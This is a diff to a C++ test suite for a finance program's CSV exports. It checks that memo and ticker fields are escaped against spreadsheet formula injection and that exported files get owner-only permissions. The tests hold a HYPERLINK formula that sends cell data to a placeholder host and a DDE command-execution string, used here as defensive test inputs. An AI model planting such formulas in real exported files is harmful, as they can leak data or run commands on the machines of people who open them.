@@ -100,6 +100,16 @@ class DataFileExports : public qmtest::TransStoreTest {
   }
 
   std::string Path(const std::string& name) const { return m_folder + "/" + name; }
+  // The transaction history of account 1's listed transactions into the file.
+  static HExportRequest HistoryOf(const std::string& path, const std::string& ids) {
+    HExportRequest request;
+    request.m_AcctId = "1";
+    request.m_AcctName = "Main";
+    request.m_FilePath = path;
+    request.m_ByIdList = true;
+    request.m_IdList = ids;
+    return request;
+  }
   static std::string Golden(const std::string& name) { return ReadBytes(std::string(QM_TAX_GOLDEN) + "/" + name); }
 
   std::string m_folder;
@@ -351,6 +361,60 @@ TEST_F(DataFileExports, TransactionHistoryReadsBackAndAnEmptyRangeIsItsHeader) {
       EXPECT_EQ(read[i + 1], expected) << i;
     }
   }
+}
+
+TEST_F(DataFileExports, TextsThatWouldReadAsFormulasAreWrittenAsTextAndNumbersStayNumbers) {
+  // A statement's memo, a security's name and a ticker from outside.
+  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '=HYPERLINK(\\\"http://x.example/?\\\"&A1,\\\"x\\\")' "
+                   "where trans_id = 101"));
+  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '@SUM(1+1)*cmd|'' /C calc''!A0' where trans_id = 104"));
+  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '-5' where trans_id = 110"));
+  HExportRequest request = HistoryOf(Path("history.csv"), "101,104,110");
+  HExporter exporter;
+  ASSERT_EQ(exporter.Export(35, &request), 0);
+  const std::vector<HRow> read = ReadCsv(request.m_FilePath);
+  ASSERT_EQ(read.size(), 4u);
+  std::map<std::string, std::string> notes;
+  for (size_t i = 1; i < read.size(); ++i) notes[read[i][16]] = read[i][13];
+  EXPECT_EQ(notes.count("'=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"), 1u) << ::testing::PrintToString(notes);
+  EXPECT_EQ(notes.count("'@SUM(1+1)*cmd|' /C calc'!A0"), 1u) << ::testing::PrintToString(notes);
+  // A number stays a number, in the note and in the program's own columns.
+  EXPECT_EQ(notes.count("-5"), 1u) << ::testing::PrintToString(notes);
+  for (size_t i = 1; i < read.size(); ++i) EXPECT_NE(read[i][13].rfind("'", 0), 0u) << read[i][13];
+
+  // A ticker beginning with "+" in the symbol details.
+  AddFileSymbols();
+  ASSERT_TRUE(Exec("insert into sym_table (sym_name, sym_research, sym_type, sym_desc, cur_name, sym_source) values "
+                   "('+INJ', '+INJ', 0, '=1+1', 'USD', 'Manual')"));
+  ASSERT_TRUE(ExportSymbolDetailsCsv(Path("symbols.csv")));
+  bool found = false;
+  for (const HRow& line : ReadCsv(Path("symbols.csv"))) {
+    if (line.size() <= 4 || line[3] != "'+INJ") continue;
+    found = true;
+    EXPECT_EQ(line[4], "'=1+1");
+  }
+  EXPECT_TRUE(found);
+  EXPECT_EQ(SpreadsheetCellValue("'+INJ"), "+INJ");
+  EXPECT_EQ(SpreadsheetCellValue("'plain"), "'plain");
+}
+
+TEST_F(DataFileExports, TheHistoryIsOwnerOnlyWhenNewAndKeepsTheModeItHasWhenWrittenAgain) {
+  HExportRequest request = HistoryOf(Path("modes.csv"), "101");
+  auto mode = [&] {
+    return std::filesystem::status(request.m_FilePath).permissions() & std::filesystem::perms::all;
+  };
+  using std::filesystem::perms;
+  HExporter exporter;
+  ASSERT_EQ(exporter.Export(35, &request), 0);
+  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write);
+  // Opened to the group by the user: written again, it stays so; made
+  // private again, it stays private.
+  std::filesystem::permissions(request.m_FilePath, perms::owner_read | perms::owner_write | perms::group_read);
+  ASSERT_EQ(exporter.Export(35, &request), 0);
+  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write | perms::group_read);
+  std::filesystem::permissions(request.m_FilePath, perms::owner_read | perms::owner_write);
+  ASSERT_EQ(exporter.Export(35, &request), 0);
+  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write);
 }
 
 }  // namespace
